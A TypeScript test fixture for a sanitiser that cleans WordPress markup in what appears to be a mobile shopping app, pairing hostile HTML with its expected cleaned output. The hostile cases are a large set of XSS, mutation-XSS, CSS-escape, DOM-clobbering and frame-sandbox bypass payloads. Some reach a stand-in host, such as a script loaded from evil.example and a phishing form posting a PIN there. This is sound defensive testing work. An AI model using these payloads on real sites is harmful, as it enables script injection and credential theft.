/**
 * Markup an article or a settings text may bring, with what the app shows of it. The hostile
 * cases are what a compromised or careless editor could leave in WordPress; the friendly ones
 * are what the retailer's texts really carry and must survive unchanged.
 */
export interface MarkupCase {
  /**
   * Several cases share the same clean text, for instance a bare link around an "x", so the name
   * is what tells them apart. Keep it distinct and let it say which construct or spelling the case
   * is about, because the markup alone rarely shows that: the encoded tab and the encoded letter
   * in an address differ only in one character reference.
   */
  readonly name: string;
  /**
   * The text as an editor could have stored it, broken nesting and unclosed tags included. The
   * HTML parser repairs it and decodes character references before an address can be judged, so an
   * encoded tab inside "javascript:" reaches the check as a real tab, which URL parsing ignores.
   * Backslashes are doubled in these literals: the string itself holds one, which CSS then reads
   * as an escape. Writing a single one would let TypeScript interpret it and the case would no
   * longer test the CSS spelling. Cases about the app's own origin insert appOrigin, as that
   * address depends on where the code runs.
   */
  readonly dirty: string;
  /** What sanitising gives. */
  readonly clean: string;
  /** For markup with links: what `htmlLink` shows inside its `div`, the addresses out of reach of a tap. */
  readonly shown?: string;
}

/**
 * The sandbox a frame that survives is expected to carry, whatever the markup asked for. A frame
 * that brings its own list with top navigation, forms and popups ends up with exactly these three
 * permissions instead. In the expected texts it stands last, after the author's attributes and the
 * title; as these are plain strings, that order is part of the expectation. The allow attribute is
 * narrowed separately: from "Autoplay *; camera 'src'; fullscreen" with an address, and payment,
 * there remains "autoplay; fullscreen", in lower case, without the origins and without the device
 * features.
 */
const sandboxed = 'sandbox="allow-scripts allow-same-origin allow-presentation"';
/**
 * What a link gains in the shown form besides data-open-url. There its href or xlink:href is gone
 * and the address sits in data-open-url, so the browser no longer treats the element as a link:
 * without the role a screen reader would not announce one, and without the tabindex the keyboard
 * could not reach it. The expected order is the attributes that were kept, then data-open-url,
 * then these two. A link with rel and href therefore reads rel, data-open-url, role, tabindex.
 * Anchors whose address was refused get none of this and stay bare.
 */
const rewritten = 'role="link" tabindex="0"';
/** The origin the app is served from; on a phone, a page there is the app itself. */
const appOrigin = window.location.origin;

/**
 * What is refused goes at the smallest level that will do. A bad address costs a link or picture
 * just that attribute, while a frame without an acceptable address disappears whole. A form leaves
 * its button's text behind; a script leaves nothing. One bad candidate drops the entire srcset,
 * but src stays. In styles, placement is removed by declaration: of position, top, left, width,
 * height, z-index and background, only width, height and background remain, and the style
 * attribute goes once it is empty. A case whose clean text still holds a link address also needs
 * shown, as the two differ there.
 */
export const hostileMarkup: readonly MarkupCase[] = [
  // Scripts
  { name: 'script element', dirty: '<p>Hallo</p><script>alert(1)</script>', clean: '<p>Hallo</p>' },
  {
    name: 'upper-case external script',
    dirty: '<SCRIPT SRC=//evil.example/x.js></SCRIPT><p>x</p>',
    clean: '<p>x</p>',
  },
  {
    name: 'script split by a script',
    dirty: '<scr<script>ipt>alert(1)</scr</script>ipt>',
    clean: 'ipt&gt;alert(1)ipt&gt;',
  },
  { name: 'script inside a template', dirty: '<template><script>alert(1)</script></template>', clean: '' },
  {
    name: 'object and embed',
    dirty: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    clean: '',
  },
  {
    name: 'meta refresh and base',
    dirty:
      '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/">',
    clean: '',
  },

  // Event handlers
  {
    name: 'image onerror',
    dirty: '<img src="https://x.example/a.png" onerror="alert(1)">',
    clean: '<img src="https://x.example/a.png">',
  },
  {
    name: 'upper-case handler',
    dirty: '<IMG SRC="https://x.example/a.png" ONERROR="alert(1)">',
    clean: '<img src="https://x.example/a.png">',
  },
  { name: 'unterminated tag with a handler', dirty: '<img src=x onerror=alert(1)//', clean: '' },
  {
    name: 'span onclick',
    dirty: '<span onclick="alert(1)">oder hier</span>',
    clean: '<span>oder hier</span>',
  },
  {
    name: 'details ontoggle',
    dirty: '<details open ontoggle="alert(1)"><summary>x</summary></details>',
    clean: '<details open=""><summary>x</summary></details>',
  },
  {
    name: 'media source onerror',
    dirty: '<video><source onerror="alert(1)"></video>',
    clean: '<video><source></video>',
  },
  {
    name: 'handler beside a styled link',
    dirty: '<a href="https://x.example/" onmouseover="alert(1)" style="color: red">x</a>',
    clean: '<a href="https://x.example/" style="color: red">x</a>',
    shown: `<a style="color: red" data-open-url="https://x.example/" ${rewritten}>x</a>`,
  },

  // Link addresses
  {
    name: 'javascript: link',
    dirty: '<a href="javascript:alert(1)">Hier klicken</a>',
    clean: '<a>Hier klicken</a>',
  },
  {
    name: 'mixed-case javascript: with a blank',
    dirty: '<a href=" JaVaScRiPt:alert(1)">x</a>',
    clean: '<a>x</a>',
  },
  {
    name: 'javascript: with an encoded tab',
    dirty: '<a href="jav&#x09;ascript:alert(1)">x</a>',
    clean: '<a>x</a>',
  },
  {
    name: 'javascript: with an encoded letter',
    dirty: '<a href="&#106;avascript:alert(1)">x</a>',
    clean: '<a>x</a>',
  },
  {
    name: 'data: document link',
    dirty: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
    clean: '<a>x</a>',
  },
  { name: 'vbscript: link', dirty: '<a href="vbscript:msgbox(1)">x</a>', clean: '<a>x</a>' },
  {
    name: 'relative link into the app',
    dirty: '<a href="/wordpress/filialen/">Filialen</a>',
    clean: '<a>Filialen</a>',
  },
  {
    name: 'link target',
    dirty: '<a href="https://x.example/" target="_top" rel="noopener">x</a>',
    clean: '<a href="https://x.example/" rel="noopener">x</a>',
    shown: `<a rel="noopener" data-open-url="https://x.example/" ${rewritten}>x</a>`,
  },
  {
    name: 'web address without slashes',
    dirty: '<a href="https:evil.example">Gewinnspiel</a>',
    clean: '<a href="https:evil.example">Gewinnspiel</a>',
    shown: `<a data-open-url="https:evil.example" ${rewritten}>Gewinnspiel</a>`,
  },
  {
    name: 'link to an app the article may not open',
    dirty: '<a href="whatsapp://send?text=x">WhatsApp</a><a href="intent://x#Intent;end">x</a>',
    clean: '<a>WhatsApp</a><a>x</a>',
  },
  {
    name: 'image map',
    dirty:
      '<map name="karte"><area href="https://x.example/" shape="rect" coords="0,0,9,9"><area href="javascript:alert(1)"></map>',
    clean:
      '<map name="user-content-karte"><area href="https://x.example/" shape="rect" coords="0,0,9,9"><area></map>',
    shown: `<map name="user-content-karte"><area shape="rect" coords="0,0,9,9" data-open-url="https://x.example/" ${rewritten}><area></map>`,
  },
  {
    name: 'link into the app’s own origin',
    dirty: `<a href="${appOrigin}/settings">Einstellungen</a>`,
    clean: '<a>Einstellungen</a>',
  },
  {
    name: 'links to the phone itself',
    dirty:
      '<a href="https://localhost/settings">a</a><a href="http://127.0.0.1:8100/">b</a><a href="capacitor://localhost/">c</a>',
    clean: '<a>a</a><a>b</a><a>c</a>',
  },
  {
    name: 'link with a user name before its host',
    dirty: '<a href="https://shop.example@evil.example/">Shop</a>',
    clean: '<a>Shop</a>',
  },
  {
    name: 'the app’s own link attribute',
    dirty:
      '<a href="https://shop.example/" data-open-url="javascript:alert(1)">Shop</a><span data-open-url="https://evil.example/">x</span>',
    clean: '<a href="https://shop.example/">Shop</a><span>x</span>',
    shown: `<a data-open-url="https://shop.example/" ${rewritten}>Shop</a><span>x</span>`,
  },

  // Embedded frames
  { name: 'javascript: frame', dirty: '<iframe src="javascript:alert(1)"></iframe>', clean: '' },
  {
    name: 'data: frame',
    dirty: '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
    clean: '',
  },
  { name: 'frame into the app', dirty: '<iframe src="/wp-admin/"></iframe>', clean: '' },
  {
    name: 'frame of the app’s own origin',
    dirty: `<iframe src="${appOrigin}/settings"></iframe><p>x</p>`,
    clean: '<p>x</p>',
  },
  { name: 'frame of localhost', dirty: '<iframe src="https://localhost/"></iframe>', clean: '' },
  { name: 'frame of a loopback address', dirty: '<iframe src="http://127.0.0.1:8100/"></iframe>', clean: '' },
  {
    name: 'capacitor: frame',
    dirty: '<iframe src="capacitor://localhost/_capacitor_file_/data/a.html"></iframe>',
    clean: '',
  },
  { name: 'ionic: frame', dirty: '<iframe src="ionic://localhost/"></iframe>', clean: '' },
  {
    name: 'frame with a user name before the phone',
    dirty: '<iframe src="https://video.example@localhost/"></iframe>',
    clean: '',
  },
  {
    name: 'frame of another host without TLS',
    dirty: '<iframe src="http://video.example/embed/1"></iframe>',
    clean: `<iframe src="http://video.example/embed/1" title="video.example" ${sandboxed}></iframe>`,
  },
  { name: 'frame without an address', dirty: '<iframe></iframe><p>x</p>', clean: '<p>x</p>' },
  {
    name: 'frame with an inline document',
    dirty: '<iframe srcdoc="<script>alert(1)</script>" src="https://video.example/embed/1"></iframe>',
    clean: `<iframe src="https://video.example/embed/1" title="video.example" ${sandboxed}></iframe>`,
  },
  {
    name: 'frame onload',
    dirty: '<iframe src="https://video.example/embed/1" onload="alert(1)"></iframe>',
    clean: `<iframe src="https://video.example/embed/1" title="video.example" ${sandboxed}></iframe>`,
  },
  {
    name: 'frame asking for camera, microphone and position',
    dirty: '<iframe src="https://video.example/embed/1" allow="camera; microphone; geolocation"></iframe>',
    clean: `<iframe src="https://video.example/embed/1" title="video.example" ${sandboxed}></iframe>`,
  },
  {
    name: 'frame mixing playback with device features',
    dirty:
      '<iframe src="https://video.example/embed/1" allow="Autoplay *; camera \'src\'; fullscreen https://evil.example; payment"></iframe>',
    clean: `<iframe src="https://video.example/embed/1" allow="autoplay; fullscreen" title="video.example" ${sandboxed}></iframe>`,
  },
  {
    name: 'frame with its own sandbox',
    dirty:
      '<iframe src="https://video.example/embed/1" sandbox="allow-top-navigation allow-forms allow-popups allow-popups-to-escape-sandbox"></iframe>',
    clean: `<iframe src="https://video.example/embed/1" title="video.example" ${sandboxed}></iframe>`,
  },
  {
    name: 'permissions on an element that is no frame',
    dirty: '<div allow="camera">x</div>',
    clean: '<div>x</div>',
  },

  // SVG and MathML
  {
    name: 'svg onload',
    dirty: '<svg onload="alert(1)"><circle r="5"></circle></svg>',
    clean: '<svg><circle r="5"></circle></svg>',
  },
  { name: 'svg script', dirty: '<svg><script>alert(1)</script></svg>', clean: '<svg></svg>' },
  {
    name: 'svg javascript: link',
    dirty: '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    clean: '<svg><a><text>x</text></a></svg>',
  },
  {
    name: 'svg web link',
    dirty:
      '<svg><a xlink:href="https://x.example/"><text>x</text></a><a href="https:evil.example"><text>y</text></a></svg>',
    clean:
      '<svg><a xlink:href="https://x.example/"><text>x</text></a><a href="https:evil.example"><text>y</text></a></svg>',
    shown:
      `<svg><a data-open-url="https://x.example/" ${rewritten}><text>x</text></a>` +
      `<a data-open-url="https:evil.example" ${rewritten}><text>y</text></a></svg>`,
  },
  {
    name: 'svg picture that is a document',
    dirty:
      '<svg><image href="data:image/svg+xml,<svg onload=alert(1)>"></image><image xlink:href="javascript:alert(1)"></image></svg>',
    clean: '<svg><image></image><image></image></svg>',
  },
  {
    name: 'svg animation that sets a link',
    dirty:
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>x</text></a></svg>',
    clean: '<svg><a><text>x</text></a></svg>',
  },
  {
    name: 'frame in a foreign object',
    dirty: '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
    clean: '<svg></svg>',
  },
  {
    name: 'MathML link',
    dirty: '<math><a xlink:href="javascript:alert(1)">x</a></math>',
    clean: '<math></math>',
  },
  {
    name: 'MathML element as a link',
    dirty: '<math><mi href="https://evil.example/">x</mi></math>',
    clean: '<math><mi>x</mi></math>',
  },
  {
    name: 'MathML namespace confusion',
    dirty: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    clean: '<math><mtext><table></table></mtext></math>',
  },
  {
    name: 'noscript attribute breakout',
    dirty: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    clean: '',
  },
  {
    name: 'link fostered out of a table into another link',
    dirty: '<a href="https://a.example/">a<table><a href="https://b.example/">b</a></table></a>',
    clean: '<a href="https://a.example/">a</a><a href="https://b.example/">b</a><table></table>',
    shown:
      `<a data-open-url="https://a.example/" ${rewritten}>a</a>` +
      `<a data-open-url="https://b.example/" ${rewritten}>b</a><table></table>`,
  },

  // Picture addresses
  { name: 'relative picture', dirty: '<img src="x" alt="Bild">', clean: '<img alt="Bild">' },
  { name: 'javascript: picture', dirty: '<img src="javascript:alert(1)">', clean: '<img>' },
  {
    name: 'svg document as a picture',
    dirty: '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    clean: '<img>',
  },
  {
    name: 'html document as a picture',
    dirty: '<img src="data:text/html,<script>alert(1)</script>">',
    clean: '<img>',
  },
  { name: 'picture from the phone', dirty: '<img src="file:///var/mobile/a.jpg">', clean: '<img>' },
  {
    name: 'picture set with a bad candidate',
    dirty: '<img src="https://x.example/a.jpg" srcset="https://x.example/a.jpg 1x,file:///b.jpg 2x">',
    clean: '<img src="https://x.example/a.jpg">',
  },
  { name: 'video poster', dirty: '<video poster="javascript:alert(1)"></video>', clean: '<video></video>' },
  {
    name: 'table background',
    dirty: '<table background="javascript:alert(1)"></table>',
    clean: '<table></table>',
  },

  // Styling
  { name: 'style expression', dirty: '<p style="width: expression(alert(1))">x</p>', clean: '<p>x</p>' },
  {
    name: 'expression split by a comment',
    dirty: '<p style="width: exp/**/ression(alert(1))">x</p>',
    clean: '<p>x</p>',
  },
  {
    name: 'expression with a CSS escape',
    dirty: '<p style="width: \\65 xpression(alert(1))">x</p>',
    clean: '<p>x</p>',
  },
  {
    name: 'javascript: background',
    dirty: '<div style="background:url(javascript:alert(1))">x</div>',
    clean: '<div>x</div>',
  },
  {
    name: 'binding',
    dirty: '<div style="-moz-binding: url(https://evil.example/x.xml#x)">x</div>',
    clean: '<div>x</div>',
  },
  {
    name: 'layer fixed over the screen',
    dirty:
      '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background: white">Gewonnen!</div>',
    clean: '<div style="width: 100%; height: 100%; background: white">Gewonnen!</div>',
  },
  {
    name: 'placement in every spelling',
    dirty:
      '<p style="POSITION:absolute;inset:0;Z-Index:10;-webkit-transform:translateY(-200px);translate:0 -50vh;color:red">x</p>',
    clean: '<p style="color:red">x</p>',
  },
  {
    name: 'placement behind an escape and a comment',
    dirty: '<p style="po\\73 ition: fixed; /* x */z-index: 9; color: blue">x</p>',
    clean: '<p style="color: blue">x</p>',
  },
  {
    name: 'nothing but placement',
    dirty: '<span style="position: sticky; bottom: 0;">x</span>',
    clean: '<span>x</span>',
  },
  {
    name: 'logical sides, rotation, scale and a motion path',
    dirty:
      '<div style="inset-inline-start: 0; inset-block: 0; offset-path: path(\'M0 0 L 0 -500\'); rotate: 5deg; scale: 3; margin: 4px">x</div>',
    clean: '<div style="margin: 4px">x</div>',
  },
  {
    name: 'placement after a semicolon in a string',
    dirty: '<div style="background: url(&quot;https://x.example/a;b.png&quot;); right: 0">x</div>',
    clean: '<div style="background: url(&quot;https://x.example/a;b.png&quot;)">x</div>',
  },
  {
    name: 'SVG picture fixed over the screen',
    dirty: '<svg style="position: fixed; top: 0; width: 100vw"><circle r="5"></circle></svg>',
    clean: '<svg style="width: 100vw"><circle r="5"></circle></svg>',
  },
  {
    name: 'style sheet for the whole app',
    dirty: '<style>body{display:none}</style><p>x</p>',
    clean: '<p>x</p>',
  },

  // Forms and DOM clobbering
  {
    name: 'phishing form',
    dirty: '<form action="https://evil.example"><input name="pin"><button>Senden</button></form>',
    clean: 'Senden',
  },
  {
    name: 'names that shadow document members',
    dirty: '<img id="cookie" name="getElementById" src="https://shop.example/a.jpg">',
    clean:
      '<img src="https://shop.example/a.jpg" name="user-content-getElementById" id="user-content-cookie">',
  },
  {
    name: 'ids that stand in for the app’s globals',
    dirty: '<div id="Capacitor"><img name="sqlitePlugin" src="https://shop.example/a.jpg"></div>',
    clean:
      '<div id="user-content-Capacitor"><img src="https://shop.example/a.jpg" name="user-content-sqlitePlugin"></div>',
  },
];

/**
 * Each entry is both input and expected result, so it has to be written the way the browser
 * serialises it: tbody spelled out, allowfullscreen with an empty value, a blank as a named
 * reference. Whatever sanitising would add must be there already, such as a frame's title and
 * sandbox or the user-content prefix of an id, which must not be added twice. Several entries sit
 * close to a refused case: padding-left, margin-top and border-top contain the names of sides but
 * place nothing over the page, PNG and GIF data pass where SVG data does not, and app store links
 * stay while other app schemes are dropped.
 */
export const friendlyMarkup: readonly string[] = [
  '<p><img src="https://shop.example/lookbook.jpg" alt="Lookbook" width="800" height="450" style="border-radius: 4px"></p>',
  `<iframe src="https://www.youtube.com/embed/abc" width="560" height="315" frameborder="0" allow="autoplay; encrypted-media; picture-in-picture" allowfullscreen="" title="youtube.com" ${sandboxed}></iframe>`,
  '<a href="https://shop.example/">Shop</a> <a href="mailto:service@shop.example">Mail</a> <a href="tel:+498912345">Anruf</a> ' +
    '<a href="itms-apps://itunes.apple.com/app/id1">App Store</a> <a href="market://details?id=shop">Play</a>',
  '<p style="color: rgb(200, 0, 0); text-align: center">Sommer‑Sale &amp; mehr: bis zu 50&nbsp;% – <strong>jetzt</strong> <em>zugreifen</em></p>',
  '<table><tbody><tr><td style="padding: 4px">Größe</td><td>38</td></tr></tbody></table><ul><li>Kleider</li><li>Shirts</li></ul>',
  '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
  '<svg viewBox="0 0 10 10"><a xlink:href="https://shop.example/"><circle cx="5" cy="5" r="4" fill="red"></circle></a></svg>',
  '<figure class="wp-block-image"><img src="https://shop.example/a.jpg" data-id="17" loading="lazy"><figcaption>Neu</figcaption></figure>',
  '<img src="https://shop.example/a-800.jpg" srcset="https://shop.example/a-800.jpg 800w, https://shop.example/a-400.jpg 400w" sizes="(max-width: 800px) 100vw, 800px">',
  '<h2 id="user-content-anfahrt">Anfahrt</h2><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="">',
  '<p style="text-align: left; float: left; padding-left: 4px; margin-top: -2px; border-top: 1px solid">Links</p>',
  '<iframe src="https://player.vimeo.com/video/1" title="Modenschau" sandbox="allow-scripts allow-same-origin allow-presentation"></iframe>',
];
